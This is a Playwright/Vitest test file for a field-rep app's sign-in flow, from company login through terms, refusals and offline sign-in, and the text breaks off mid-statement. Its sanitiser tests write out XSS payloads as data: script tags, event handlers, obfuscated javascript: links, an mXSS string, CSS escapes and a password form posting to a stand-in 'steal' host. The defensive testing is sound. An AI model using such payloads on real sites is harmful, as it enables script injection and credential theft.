/**
 * The sign-in road in real Chromium, on the web site and in the packaged app, against the
 * server double: a new device goes from the login page to company login, back to the login
 * page with the company's terms, through the user sign-in to the home screen's address; the
 * refusals each give their message and stay; a second sign-in works with the servers stopped.
 * On the web site also the backup address of company login, the forgotten-password request and
 * the manual server setup. Each screen is photographed at 390 pixels wide.
 */
import { mkdirSync, mkdtempSync, rmSync } from 'node:fs';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { resolve } from 'node:path';
import { bundleForPage } from '../../support/browser/pageBundle';
import type { BrowserContext, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { startServer, type ServerDouble } from '../../../server/index';
import { SAMPLE_SIGN_IN } from '../../../server/sample/sampleCompany';
import { buildForDouble } from '../../../scripts/build/buildForServers';
import {
  HARNESS,
  openApp,
  openSite,
  waitForPageReady,
  watchConsole,
  type AppSession,
  type SiteSession,
} from '../../support/browser/browser';
import { projectRoot } from '../../../scripts/projectRoot';
import { answerDialog, opened, overlayGone } from '../../support/browser/pageActions';

/**
 * Screens from all the suites land in this one folder, so the name given to shot must be unique
 * across them. That is why firstSignIn and laterSignIn put their label in front:
 * "site-login-terms" and "app-login-terms" do not overwrite each other.
 */
const shots = resolve(projectRoot, '.tmp/signin/screens');

/** Terms with formatting the rep should see and markup that must never run. */
const HOSTILE_TERMS =
  '<h3>Terms of use</h3><p>Data stays <strong>confidential</strong>.</p><ul><li>Record visits truthfully.</li></ul>' +
  '<script>window.__ran = "script"</script><img src="x.png" onerror="window.__ran = \'handler\'">' +
  '<a href="javascript:window.__ran=\'link\'">bad link</a> <a href="https://example.com/terms" target="_blank">full terms</a>';

/**
 * Does not set the viewport: the 390 in the file name is true only when the page's context was
 * opened at that width.
 */
async function shot(page: Page, name: string): Promise<void> {
  await page.screenshot({ path: resolve(shots, `${name}-390.png`) });
}

/** Waits for the app's message box, checks its text (photographing it when named), and presses OK. */
const expectAlert = (page: Page, message: string | RegExp, screenshot?: string) =>
  answerDialog(page, message, 'ok', screenshot ? () => shot(page, screenshot) : undefined);

/**
 * Copies localStorage entry by entry into a plain object, because the result of evaluate has to be
 * serialised on its way back to the test. The callback runs in the browser, so it can use nothing
 * from this module's scope. The index stays below length, which is why key(i) is taken as not
 * null.
 */
async function settings(page: Page): Promise<Record<string, string>> {
  return page.evaluate(() => {
    const all: Record<string, string> = {};
    for (let i = 0; i < localStorage.length; i += 1) {
      const key = localStorage.key(i)!;
      all[key] = localStorage.getItem(key) ?? '';
    }
    return all;
  });
}

/**
 * GetPassword is a global of the loaded page that answers through a callback, so it is wrapped in
 * a promise that evaluate can wait for. Call this only after the page's scripts have run. The
 * inner resolve is the promise's and hides the path function imported above.
 */
const storedPassword = (page: Page) => page.evaluate(() => new Promise<string | null>((resolve) => (window as any).GetPassword(resolve)));

/** The operations the double answered, below the company and the login server. */
function operations(servers: ServerDouble): string[] {
  // Method and path are joined first, then shortened, so "POST /company/4.0/General/ValidateSetup"
  // becomes "POST General/ValidateSetup" and "POST /DravixAutoUpdate/General/GetCompanyTsAndCs"
  // becomes "POST login:General/GetCompanyTsAndCs". Requests outside the two servers' paths are
  // left out, so page files never disturb the comparisons. The order of arrival is kept.
  return servers.requests
    .map((r) => `${r.method} ${r.path}`)
    .filter((r) => r.includes('/company/') || r.includes('/DravixAutoUpdate/'))
    .map((r) => r.replace('/company/4.0/', '').replace('/DravixAutoUpdate/', 'login:'));
}

/**
 * A new device from the login page to the home screen, with every refusal on the way. Leaves
 * the page on "Main.html".
 */
async function firstSignIn(page: Page, pageUrl: (name: string) => string, servers: ServerDouble, label: string): Promise<void> {
  // The login page is asked for, but a device with no company stored is sent on to company login.
  // The context must therefore start with empty storage, or the next wait fails.
  await page.goto(pageUrl('index.html'));
  await opened(page, 'CompanyLogin.html');
  // The packaged app opens a tab of its own at install; with it in front, the test's tab
  // would run throttled in the background.
  for (const other of page.context().pages()) if (other !== page) await other.close();
  await page.bringToFront();
  // Polled because the page may set the focus a moment after it is opened. It shows that the rep
  // can start typing the company name without tapping the field first.
  await expect.poll(() => page.locator('#company-name').evaluate((el) => el === document.activeElement)).toBe(true);
  await shot(page, `${label}-company-login`);

  // Each refused attempt has one thing wrong: here an unknown name with the right password, next
  // the right name with a wrong password. Both give the same message, so the page does not tell
  // which of the two was wrong.
  await page.fill('#company-name', 'No Such Company');
  await page.fill('#password', SAMPLE_SIGN_IN.companyPassword);
  await page.click('#login-button');
  await expectAlert(page, 'Invalid Company Details', `${label}-company-login-refused`);
  expect(page.url()).toMatch(/CompanyLogin\.html$/);

  await page.fill('#company-name', SAMPLE_SIGN_IN.companyName);
  await page.fill('#password', 'not-the-company-password');
  await page.click('#login-button');
  await expectAlert(page, 'Invalid Company Details');

  // Only the password is typed again. The company name is still in its field from the attempt
  // before, so this step also relies on a refusal leaving the form filled in.
  await page.fill('#password', SAMPLE_SIGN_IN.companyPassword);
  await page.click('#login-button');
  await expectAlert(page, 'Company Login Successful. Please enter your fieldRep Id and password', `${label}-company-login-accepted`);
  await opened(page, 'index.html');
  await overlayGone(page);

  // The company has terms: they must be accepted, and they show formatted but inert.
  await expect.poll(() => page.locator('#companyTsAndCs').isVisible()).toBe(true);
  // The box has to start unchecked, otherwise the later attempt that expects the "Please accept
  // the terms" message would go through to the server.
  expect(await page.locator('#companyTsAndCsCB').isChecked()).toBe(false);
  await shot(page, `${label}-login-terms`);
  await page.click('#viewTsAndCs');
  const terms = page.locator('#tsAndCsDialog[open]');
  await terms.waitFor();
  expect(await terms.locator('h2').innerText()).toBe('Dravix Terms and Conditions');
  expect(await terms.locator('strong').innerText()).toBe('confidential');
  // Looks for what HOSTILE_TERMS put in: the script element, the image's onerror and the
  // javascript link. The link is matched by its href, so it may stay as plain text as long as the
  // address is gone.
  expect(await terms.locator('script, [onerror], a[href^="javascript"]').count()).toBe(0);
  // The markup sets no rel on this link, so the value found here was added while the terms were
  // cleaned.
  expect(await terms.locator('a[target="_blank"]').getAttribute('rel')).toBe('noopener noreferrer');
  await shot(page, `${label}-terms-dialog`);
  await page.click('#tsAndCsClose');
  // The dialog must be closed before the login button behind it is used. The null fills the place
  // of the page function's argument, so that the polling option is read as an option. It checks
  // each 50 milliseconds instead of on animation frames.
  await page.waitForFunction(() => !document.querySelector('#tsAndCsDialog[open]'), null, { polling: 50 });

  // The three checks are passed one at a time to fix their order: with everything empty only the
  // login name is named, with a name only the password, and with both only the terms. Filling in
  // two fields at once would leave one of the messages untested.
  await page.click('#login-button');
  await expectAlert(page, 'Login Name cannot be blank');
  await page.fill('#username', SAMPLE_SIGN_IN.loginName);
  await page.click('#login-button');
  await expectAlert(page, 'Password cannot be blank');
  await page.fill('#password', SAMPLE_SIGN_IN.password);
  await page.click('#login-button');
  await expectAlert(page, 'Please accept the terms and conditions before continuing', `${label}-login-terms-not-accepted`);

  // The terms stay accepted for the remaining attempts on this page: the box is not checked again
  // after the two refusals, so a refusal must not clear it.
  await page.check('#companyTsAndCsCB');
  await page.fill('#username', 'nobody.here');
  await page.click('#login-button');
  await expectAlert(page, 'Incorrect User Details', `${label}-login-refused`);
  expect(page.url()).toMatch(/index\.html$/);

  await page.fill('#username', SAMPLE_SIGN_IN.loginName);
  await page.fill('#password', 'field-rep-1');
  await page.click('#login-button');
  await expectAlert(page, 'Incorrect User Details');
  // A refused sign-in must not store a rep. Once FieldRepIdKey is set the login page hides the
  // login name field, and the rep could no longer correct the name.
  expect(await page.evaluate(() => localStorage.getItem('FieldRepIdKey'))).toBeNull();

  // Empties the double's log in place, so that the callers' operations(servers) lists just what
  // the accepted sign-in and the home screen sent, without the refused attempts before it.
  servers.requests.length = 0;
  await page.fill('#password', SAMPLE_SIGN_IN.password);
  await page.click('#login-button');
  await opened(page, 'Main.html');
  expect(await page.evaluate(() => (window as any).__ran)).toBeUndefined();
}

/** What the first sign-in left in the settings: the Part's keys, the password only protected. */
async function expectSignedIn(page: Page, servers: ServerDouble, platform: string): Promise<void> {
  // The match covers the listed keys and lets others exist, so a new setting does not break it.
  // The ids are compared as strings because localStorage holds nothing else.
  const stored = await settings(page);
  expect(stored).toMatchObject({
    DevicePlatform: platform,
    DeviceVersion: '4.0',
    Version: '4.0',
    ClientVersion: '4.2.4',
    companyIdKey: String(SAMPLE_SIGN_IN.companyId),
    companyGroupIdKey: String(SAMPLE_SIGN_IN.companyGroupId),
    companyNameKey: SAMPLE_SIGN_IN.companyName,
    wcfBaseURLKey: servers.sample!.company.serviceAddress,
    connectionStringKeyKey: SAMPLE_SIGN_IN.connectionStringKey,
    FieldRepIdKey: String(SAMPLE_SIGN_IN.fieldRepId),
    LastTransferSuccessful: '-1',
  });
  // The whole storage is searched as one string, so a readable password is found under whatever
  // key it was written, including keys this test does not know.
  const everything = JSON.stringify(stored);
  expect(everything).not.toContain(SAMPLE_SIGN_IN.password);
  expect(everything).not.toContain(SAMPLE_SIGN_IN.companyPassword);
  // The password can still be read back through the page's own function. The sign-in without a
  // server depends on that, since it has to compare what is typed with something on the device.
  expect(await storedPassword(page)).toBe(SAMPLE_SIGN_IN.password);
}

/** A known rep: only the password, compared on the device. */
async function laterSignIn(page: Page, pageUrl: (name: string) => string, label: string): Promise<void> {
  // Needs a context in which firstSignIn has already succeeded. With a company and a rep stored
  // the login page stays where it is, and it shows neither the login name nor the terms.
  await page.goto(pageUrl('index.html'));
  await waitForPageReady(page);
  await overlayGone(page);
  expect(await page.locator('#username').isVisible()).toBe(false);
  expect(await page.locator('#companyTsAndCs').isVisible()).toBe(false);
  await shot(page, `${label}-login-known-rep`);
  // The lower-cased password must be refused, which proves that the comparison on the device minds
  // upper and lower case. It works as long as the sample password has a capital letter. This
  // attempt is sent with Enter and the next with the button, so both ways are covered.
  await page.fill('#password', SAMPLE_SIGN_IN.password.toLowerCase());
  await page.press('#password', 'Enter');
  await expectAlert(page, 'Incorrect Login', `${label}-login-incorrect`);
  await page.fill('#password', SAMPLE_SIGN_IN.password);
  await page.click('#login-button');
  await opened(page, 'Main.html');
}

// The cases share one page and one browser storage and must run in this order. The first leaves a
// company and a rep behind, the second signs that rep in, the third resets the password and
// restores it, and the fourth replaces the company. Run alone, a later case would meet a new
// device and be sent to company login.
describe('sign-in on the web site', () => {
  let site: SiteSession;
  let servers: ServerDouble;
  let page: Page;
  let errors: string[];

  beforeAll(async () => {
    mkdirSync(shots, { recursive: true });
    // The pages from one server, the login server and the company from another, so the
    // servers can be stopped while the site still serves its pages.
    site = await openSite({ sample: false, announceLoginServer: false });
    servers = await startServer();
    servers.sample!.company.data.company.termsHtml = HOSTILE_TERMS;
    // An init script runs in each new document before the page's own scripts, so the address is
    // there on every page the test opens. It has to be added before the first navigation and after
    // the server has started, because the address contains its port. JSON.stringify turns the
    // address into a quoted script string.
    await site.context.addInitScript(`window.ksnRemoteConfig = { loginServerAddress: ${JSON.stringify(servers.url)} };`);
    page = await site.newPage();
    errors = watchConsole(page);
  });
  afterAll(async () => {
    // The optional calls let the cleanup run when the setup failed half-way: a site that opened is
    // still closed although the server never started.
    await site?.close();
    await servers?.close();
  });

  it('takes a new device from the login page to the home screen, refusing what is wrong on the way', async () => {
    await firstSignIn(page, site.pageUrl, servers, 'site');
    await expectSignedIn(page, servers, 'online');
    const requested = operations(servers);
    // The order matters here: connection check, sign-in, then the language file's name and the
    // file itself. Only the first four are fixed, because the home screen's reads after them may
    // vary in number and order.
    expect(requested.slice(0, 4)).toEqual([
      'POST General/Call/CheckForConnection',
      'POST General/ValidateSetup',
      'POST General/GetLanguageFile',
      'GET Images/language.xml',
    ]);
    // After them only the home screen's own reads: its labels and its counts.
    expect(requested.slice(4).filter((op) => !/GenerateSyncToken|GetUserInterface|Count/.test(op))).toEqual([]);
    // The language file lies in the file root, where the translation reads it.
    const language = await page.evaluate(async () => {
      // Reads the browser's private file system for this origin, which outlives the change of
      // page. Neither handle is asked for with create, so a missing folder or file rejects and
      // fails the case instead of giving empty text.
      const root = await (await navigator.storage.getDirectory()).getDirectoryHandle('app-files');
      const file = await (await root.getFileHandle('language.xml')).getFile();
      return file.text();
    });
    expect(language).toContain('<translations>');
    // Chromium reports the hostile terms' handler attribute while the sanitiser parses them in
    // an inert document; nothing ran (window.__ran stayed unset).
    expect(errors.filter((e) => !/Failed to load resource|inline event handler violates/.test(e))).toEqual([]);
  });

  it('signs a known rep in again with the servers stopped', async () => {
    // The port is read before closing, so that the new server can take the same one. The init
    // script and the stored service address both contain it, and with another port the later cases
    // would call a server that is gone.
    const port = servers.port;
    await servers.close();
    try {
      await laterSignIn(page, site.pageUrl, 'site');
    } finally {
      // Runs even when the sign-in above fails, so that one failure does not pull the later cases
      // down with it. Assigning to the shared variable makes those cases and afterAll use the new
      // server.
      servers = await startServer({ port });
    }
  });

  it('asks for a password reset, refusing an unknown user, and then signs in through the server', async () => {
    await page.goto(site.pageUrl('ForgottenPassword.html'));
    await waitForPageReady(page);
    await shot(page, 'site-forgotten-password');
    await page.fill('#username', 'nobody.here');
    await page.click('#btnRequestReset');
    await expectAlert(
      page,
      /^Request not successful, please ensure you have entered the correct details\s+If this problem persists please contact your administrator quoting error code 104$/,
      'site-forgotten-password-refused',
    );
    // A refused request must leave the stored password alone, or somebody mistyping a name here
    // would take away the rep's sign-in without a server.
    expect(await storedPassword(page)).toBe(SAMPLE_SIGN_IN.password);

    await page.fill('#username', SAMPLE_SIGN_IN.loginName);
    await page.click('#btnRequestReset');
    await expectAlert(
      page,
      'An email has been sent to the email address you have registered with us containing further instructions on how to reset your password.',
      'site-forgotten-password-sent',
    );
    // An accepted request drops the password kept on the device but keeps the rep's id. The next
    // sign-in therefore still knows who the rep is, yet has nothing to compare with and must ask
    // the server.
    expect(await storedPassword(page)).toBe('');
    expect(await page.evaluate(() => localStorage.getItem('FieldRepIdKey'))).toBe(String(SAMPLE_SIGN_IN.fieldRepId));

    // Cleared so that the ValidateSetup found below can only come from this sign-in. Its presence
    // tells the server sign-in apart from the comparison on the device, since both end on the home
    // screen.
    servers.requests.length = 0;
    await page.goto(site.pageUrl('index.html'));
    await waitForPageReady(page);
    await overlayGone(page);
    expect(await page.locator('#username').isVisible()).toBe(false);
    await page.fill('#password', SAMPLE_SIGN_IN.password);
    await page.click('#login-button');
    await opened(page, 'Main.html');
    expect(operations(servers)).toContain('POST General/ValidateSetup');
    // The server's approval puts the typed password back on the device, so the following sign-in
    // can again be done without a server.
    expect(await storedPassword(page)).toBe(SAMPLE_SIGN_IN.password);
    expect(await page.evaluate(() => localStorage.getItem('LastTransferSuccessful'))).toBe('-1');
  });

  it('sets the server up by hand: refuses wrong details and changes nothing, then replaces the company', async () => {
    const { url, serviceAddress } = servers.sample!.company;
    await page.goto(site.pageUrl('SetupWCF.html'));
    await waitForPageReady(page);
    // The field shows the address stored at the first sign-in, while serviceAddress comes from the
    // server started later. The two agree because that server was started on the same port.
    expect(await page.inputValue('#txtWCFHttpPath')).toBe(serviceAddress);
    expect(await page.inputValue('#txtFieldRepId')).toBe(String(SAMPLE_SIGN_IN.fieldRepId));
    expect(await page.inputValue('#txtPassword')).toBe('');
    await shot(page, 'site-server-setup');

    // What is typed is the company's url, not the service address the field held. After the
    // accepted save the stored wcfBaseURLKey equals serviceAddress again, so the page works out
    // the service address from the shorter one.
    await page.fill('#txtWCFHttpPath', url);
    await page.fill('#txtPassword', 'wrong');
    await page.click('#btnSaveSetupDetails');
    await expectAlert(page, 'Incorrect User Details', 'site-server-setup-refused');
    expect(page.url()).toMatch(/SetupWCF\.html$/);
    // The company name is the mark of a replaced company: still the sample's after the refusal,
    // and "local" after the accepted save, with company id 1 and group 0. The rep's id is the same
    // before and after.
    expect(await page.evaluate(() => localStorage.getItem('companyNameKey'))).toBe(SAMPLE_SIGN_IN.companyName);

    await page.fill('#txtPassword', SAMPLE_SIGN_IN.password);
    await page.click('#btnSaveSetupDetails');
    await opened(page, 'Main.html');
    expect(await settings(page)).toMatchObject({
      companyNameKey: 'local',
      companyIdKey: '1',
      companyGroupIdKey: '0',
      wcfBaseURLKey: serviceAddress,
      FieldRepIdKey: String(SAMPLE_SIGN_IN.fieldRepId),
      LastTransferSuccessful: '-1',
    });
  });
});

/**
 * The packaged app has no server to name its login server: it is built for the double, as
 * `npm start` builds it, and loaded with nothing set by script and no meta element.
 */
describe('sign-in in the packaged app as npm start builds it', () => {
  let app: AppSession;
  let buildDir: string;

  // The hook is given 120000 milliseconds, two minutes, because it builds the whole app before any
  // case can start.
  beforeAll(async () => {
    mkdirSync(shots, { recursive: true });
    // Until openApp is handed the double, this hook alone holds it. That is why a failed build
    // closes it in the catch before throwing on; afterAll would find no app to close and the
    // server would stay open.
    const double = await startServer();
    double.sample!.company.data.company.termsHtml = HOSTILE_TERMS;
    mkdirSync(resolve(projectRoot, '.tmp'), { recursive: true });
    // A fresh folder with a random ending for each run, so two runs never write into one another's
    // build. Both output variables point inside it, which keeps the project's usual build folders
    // as they were.
    buildDir = mkdtempSync(resolve(projectRoot, '.tmp', 'start-build-'));
    // Works on a copy, so neither the two folders nor the deletion reaches the test process's own
    // environment. KSN_TEST_PAGES is taken out because a value inherited from the test run would
    // otherwise be handed to the build as well.
    const env: NodeJS.ProcessEnv = { ...process.env, KSN_DIST: resolve(buildDir, 'dist'), KSN_APP_DIST: resolve(buildDir, 'app') };
    delete env.KSN_TEST_PAGES;
    try {
      await buildForDouble(double, { env });
    } catch (error) {
      await double.close();
      throw error;
    }
    app = await openApp({}, { appDir: resolve(buildDir, 'app'), double });
  }, 120000);
  afterAll(async () => {
    // The browser is closed before the folder it loads the app from is deleted. The folder's name
    // is checked first, since it is unset when the setup failed before creating it.
    await app?.close();
    if (buildDir) rmSync(buildDir, { recursive: true, force: true });
  });

  it('takes a new device to the home screen, and signs in again with the servers stopped', async () => {
    const page = await app.newPage();
    // Opened once before the sign-in starts, to read what the page was given. With no
    // ksnRemoteConfig and no meta element, a company login that works can only have its address
    // from the build itself.
    await page.goto(app.pageUrl('CompanyLogin.html'));
    await waitForPageReady(page);
    expect(
      await page.evaluate(() => [
        typeof (window as any).ksnRemoteConfig,
        document.querySelectorAll('meta[name="ksn-login-server"]').length,
      ]),
    ).toEqual(['undefined', 0]);
    await firstSignIn(page, app.pageUrl, app.double, 'app');
    await expectSignedIn(page, app.double, 'ChromeApp');
    // No language file in the packaged app.
    expect(operations(app.double)).toEqual(['POST General/Call/CheckForConnection', 'POST General/ValidateSetup']);

    // From here nothing answers the app, so laterSignIn passes only if the password is compared on
    // the device.
    await app.double.close();
    await laterSignIn(page, app.pageUrl, 'app');
  });
});

// The second case builds on the first: it opens the login page, which stays open only because the
// first case left a company in the same browser storage.
describe('when the login server cannot be reached', () => {
  let site: SiteSession;
  let page: Page;

  beforeAll(async () => {
    site = await openSite();
    page = await site.newPage();
  });
  afterAll(async () => site?.close());

  it('company login shows the backup address box and signs the company in through the address typed there', async () => {
    await page.goto(site.pageUrl('CompanyLogin.html'));
    await waitForPageReady(page);
    expect(await page.locator('#backup-url').isVisible()).toBe(false);
    // The failures are queued for the login server's normal path. The copy registered further down
    // has its own path, so the page reaches it once the typed address is used.
    site.double.failNext('/DravixAutoUpdate/General/GetCompanyWCFDetails', { kind: 'status', status: 503 }, 4);
    await page.fill('#company-name', SAMPLE_SIGN_IN.companyName);
    await page.fill('#password', SAMPLE_SIGN_IN.companyPassword);
    await page.click('#login-button');
    // One failed click gives two message boxes, first the call's own error and then the advice to
    // use a backup address. They must be answered in this order, and the address box is looked for
    // only after both.
    await expectAlert(page, /^In WCF Service Get Data General\/GetCompanyWCFDetails- Error:/);
    await expectAlert(page, 'Error contacting server. Please specify a backup URL or try again.');
    expect(await page.locator('#backup-url').isVisible()).toBe(true);
    await shot(page, 'site-company-login-backup');

    // A backup copy of the login server under another path of the same double.
    site.double.register('/backup/DravixAutoUpdate/General/GetCompanyWCFDetails', () => site.double.sample!.company.details());
    // The copy needs the terms as well as the company details, because the login page that follows
    // asks for the terms at the address that was typed. The text is read when the request comes
    // in, so it is the one the double holds at that moment.
    site.double.register('/backup/DravixAutoUpdate/General/GetCompanyTsAndCs', () => ({
      Success: true,
      Result: site.double.sample!.company.data.company.termsHtml,
    }));
    await page.fill('#backup-url', `${site.double.url}/backup/DravixAutoUpdate`);
    await page.click('#login-button');
    await expectAlert(page, 'Company Login Successful. Please enter your fieldRep Id and password');
    await opened(page, 'index.html');
    // Exactly one request reached the copy, so the typed address worked at the first attempt.
    expect(site.double.requestsTo('/backup/DravixAutoUpdate/General/GetCompanyWCFDetails')).toHaveLength(1);
  });

  it('the login page shows that the terms could not be loaded, refuses the sign-in, and lets the rep try again', async () => {
    // The case before ends on a sign-in page whose own terms request may still be on its way
    // (the page is ready once the request is sent); reaching the double after the failures
    // below are queued, it would take some of them and this page would get the terms. Its
    // login button shows once that request has ended.
    if (/\/index\.html$/.test(page.url())) await page.locator('#login-button').waitFor({ state: 'visible', timeout: 15000 });
    // Counts requests in the double's whole log, which still holds those of the case before. Only
    // the difference counts: with 1 before and 5 after, this page made 4.
    const termsRequests = () => site.double.requestsTo('/General/GetCompanyTsAndCs').length;
    const before = termsRequests();
    // Four failures, because the page tries its one request four times. With three, the fourth
    // attempt would fetch the terms and no error would show; with five, one would be left over and
    // spoil the retry below.
    site.double.failNext('/DravixAutoUpdate/General/GetCompanyTsAndCs', { kind: 'status', status: 503 }, 4);
    await page.goto(site.pageUrl('index.html'));
    await waitForPageReady(page);
    await expectAlert(page, /^In WCF Service Get Data General\/GetCompanyTsAndCs- Error:/);
    // Every attempt of this page's one request was refused.
    expect(termsRequests() - before).toBe(4);
    await overlayGone(page);
    expect(await page.locator('#tsAndCsFailure').isVisible()).toBe(true);
    expect(await page.locator('#companyTsAndCsCB').isChecked()).toBe(false);
    await shot(page, 'site-login-terms-failed');
    await page.fill('#username', SAMPLE_SIGN_IN.loginName);
    await page.fill('#password', SAMPLE_SIGN_IN.password);
    await page.click('#login-button');
    await expectAlert(page, 'Please accept the terms and conditions before continuing');
    // No ValidateSetup was sent, so the refusal came from the page itself. The log was never
    // cleared, which works because the case before stops at the login page without signing a rep
    // in.
    expect(site.double.requestsTo('General/ValidateSetup')).toEqual([]);

    // Fetches the terms again on the same page. The login name and password typed above are not
    // entered again before the next click, so the retry must neither reload the page nor empty its
    // fields.
    await page.click('#retryTsAndCs');
    await overlayGone(page);
    await expect.poll(() => page.locator('#tsAndCsAcceptance').isVisible()).toBe(true);
    expect(await page.locator('#tsAndCsFailure').isVisible()).toBe(false);
    await page.check('#companyTsAndCsCB');
    await page.click('#login-button');
    await opened(page, 'Main.html');
  });
});

/**
 * The one insertion of server HTML, on its own in Chromium (happy-dom's parser lets some of
 * this through, so only a real browser proves it). The page ignores its content security
 * policy here: whatever survived the cleaning would run and set `window.__ran`.
 */
describe('server HTML in Chromium', () => {
  let site: SiteSession;
  let context: BrowserContext;
  let page: Page;

  beforeAll(async () => {
    site = await openSite();
    // A context apart from the site's own, since the setting to ignore the content security policy
    // holds for a whole context.
    context = await site.browser.newContext({ bypassCSP: true, viewport: { width: 390, height: 844 } });
    page = await context.newPage();
    await page.goto(site.pageUrl(HARNESS));
    await waitForPageReady(page);
    // Puts the cleaning function on window after the harness page has loaded. A navigation would
    // throw that window away, so the cases below share this page and never leave it.
    await page.evaluate(
      await bundleForPage("import { setServerHtml } from './src/base/sanitize'; window.__setServerHtml = setServerHtml;"),
    );
  });
  afterAll(async () => {
    await context?.close();
    await site?.close();
  });

  // Builds script source that adds its name to a list: ran('click') gives window.__ran =
  // (window.__ran || []).concat('click'). The list is created on first use, so several handlers
  // can report in one case. It holds single quotes only, because the rows place it inside
  // attributes in double quotes.
  const ran = (what: string) => `window.__ran = (window.__ran || []).concat('${what}')`;

  // Each row gives a name, the markup, and the selector of an element that must still read "kept",
  // so a cleaning that threw everything away would fail too. The third link of the javascript row
  // shows why text matching is not enough: its entities decode to a space, "j", "ava", a tab and
  // "script:", and browsers ignore that space and tab in an address.
  it.each([
    ['a script element', `<p>kept</p><script>${ran('script')}</script>`, 'p'],
    ['an error handler', `<img src="missing.png" onerror="${ran('onerror')}"><b>kept</b>`, 'b'],
    [
      'handlers of every kind',
      `<div onclick="${ran('click')}" onmouseover="${ran('over')}"><i>kept</i></div><svg onload="${ran('svg')}"></svg>`,
      'i',
    ],
    [
      'javascript: links',
      `<a href="javascript:${ran('link')}">a</a><a href="JaVaScRiPt:${ran('case')}">b</a><a href=" &#106;ava&#x09;script:${ran('entity')}">c</a><em>kept</em>`,
      'em',
    ],
    [
      'frames and plug-ins',
      `<iframe src="javascript:${ran('frame')}"></iframe><iframe srcdoc="<script>parent.${ran('srcdoc')}</script>"></iframe><object data="x.swf"></object><embed src="x.swf"><u>kept</u>`,
      'u',
    ],
    [
      'forms that post to script',
      `<form action="javascript:${ran('form')}"><button formaction="javascript:${ran('button')}">Go</button></form><s>kept</s>`,
      's',
    ],
    [
      'a form that posts elsewhere, and every form control',
      '<form action="https://elsewhere.example/steal" method="post"><label>Password <input type="password" name="pw"></label>' +
        '<select name="s"><option>a</option></select><textarea name="t">t</textarea>' +
        '<button formaction="https://elsewhere.example/x">Send</button><p>kept</p></form>',
      'p',
    ],
    [
      'page-level elements',
      `<meta http-equiv="refresh" content="0;url=javascript:${ran('meta')}"><base href="javascript:/"><h4>kept</h4>`,
      'h4',
    ],
    [
      'markup that mutates as it is parsed again',
      `<math><mtext><table><mglyph><style><img src=x onerror="${ran('mxss')}"></style></mglyph></table></mtext></math><small>kept</small>`,
      'small',
    ],
  ])('drops %s and keeps the formatting', async (_case, html, kept) => {
    const result = await page.evaluate(
      async ({ html, kept }) => {
        // The rows share one page, so the list of the row before is cleared first.
        (window as any).__ran = undefined;
        const host = document.createElement('div');
        // The host is in the document before the markup goes in, because frames load and clicked
        // links are followed only when they are connected.
        document.body.append(host);
        (window as any).__setServerHtml(host, html);
        // Give whatever survived its turn: the user's clicks and pointer, loads and errors.
        for (const el of host.querySelectorAll('div')) {
          el.dispatchEvent(new MouseEvent('click', { bubbles: true }));
          el.dispatchEvent(new MouseEvent('mouseover', { bubbles: true }));
        }
        for (const link of host.querySelectorAll('a')) link.click();
        // Error events, loads and javascript addresses run later than the code that causes them.
        // Reading the outcome at once would miss them.
        await new Promise((resolve) => setTimeout(resolve, 300));
        // Lists each attribute as name=value. The name comes first, so a pattern anchored at the
        // start finds handlers such as "onclick=", and taking white space out of the whole text
        // finds a javascript address even when a tab splits the word.
        const attributes = [...host.querySelectorAll('*')].flatMap((el) => [...el.attributes].map((a) => `${a.name}=${a.value}`));
        const outcome = {
          ran: (window as any).__ran ?? [],
          dangerousElements: host.querySelectorAll(
            'script, iframe, frame, object, embed, meta, base, form, input, button, select, textarea, [action], [formaction]',
          ).length,
          handlers: attributes.filter((a) => /^on/i.test(a)),
          scriptAddresses: attributes.filter((a) => /javascript:/i.test(a.replace(/[\s\u0000-\u001f]/g, ''))),
          kept: host.querySelector(kept)?.textContent ?? null,
        };
        host.remove();
        return outcome;
      },
      { html, kept },
    );
    expect(result).toEqual({ ran: [], dangerousElements: 0, handlers: [], scriptAddresses: [], kept: 'kept' });
  });

  it('a profile that keeps form controls still keeps no address a form could be sent to', async () => {
    const kept = await page.evaluate(() => {
      const host = document.createElement('div');
      // The third argument is a cleaning profile. Calls without it drop form controls, while this
      // empty one lets them through: the form, the input and the button make the 3 expected below.
      // The action and formaction attributes must be gone even so, which gives the 0.
      (window as any).__setServerHtml(
        host,
        '<form action="https://elsewhere.example/steal"><input name="a"><button formaction="https://elsewhere.example/x">Go</button></form>',
        {},
      );
      return [host.querySelectorAll('form, input, button').length, host.querySelectorAll('[action], [formaction]').length];
    });
    expect(kept).toEqual([3, 0]);
  });

  it('loads nothing from another host, and keeps its own pictures, styles and links', async () => {
    // The invalid top-level domain is reserved and never resolves, so no request can leave the
    // machine. The browser still reports the attempt, and that is what the watcher collects.
    const away = 'http://elsewhere.invalid';
    const requested: string[] = [];
    const watch = (request: { url(): string }) => {
      if (request.url().includes('elsewhere.invalid')) requested.push(request.url());
    };
    // Listens on the whole context and starts before the markup is set, so that a request made
    // during the insertion itself is noticed.
    context.on('request', watch);
    const kept = await page.evaluate(async (away) => {
      const host = document.createElement('div');
      document.body.append(host);
      // Each element is another way to make a browser load something. The srcset mixes an own
      // picture with a far one and is expected to go as a whole. In the "esc" paragraph the style
      // reads \75 rl(, and hexadecimal 75 is the letter u, so CSS sees url( where a plain text
      // search would not.
      (window as any).__setServerHtml(
        host,
        `<img id="far" src="${away}/a.png"><img id="set" srcset="own.png 1x, ${away}/b.png 2x"><img id="near" src="own.png"><img id="inline" src="data:image/gif;base64,R0lGODlhAQABAAAAACw=">` +
          `<table id="t" background="${away}/c.png"><tr><td>t</td></tr></table><video id="v" poster="//elsewhere.invalid/d.png"></video>` +
          `<svg><image id="svgimg" href="${away}/e.svg"/></svg><p id="bg" style="color: red; background: url(${away}/f.png)">p</p>` +
          `<p id="esc" style="background: \\75 rl(${away}/g.png)">q</p>` +
          `<style>@import url("${away}/h.css"); .own { color: blue } .far { background-image: url('${away}/i.png') } @media screen { .m { background: url(${away}/j.png) } }</style>` +
          `<a id="link" href="${away}/terms">terms</a>`,
      );
      await new Promise((resolve) => setTimeout(resolve, 300));
      // Gives null both when the attribute was removed and when its element was, so the test does
      // not care which of the two the cleaning chose.
      const attr = (id: string, name: string) => host.querySelector(`#${id}`)?.getAttribute(name) ?? null;
      const result = {
        far: attr('far', 'src'),
        set: attr('set', 'srcset'),
        near: attr('near', 'src'),
        inline: attr('inline', 'src')?.slice(0, 10),
        background: attr('t', 'background'),
        poster: attr('v', 'poster'),
        svg: attr('svgimg', 'href'),
        style: attr('bg', 'style'),
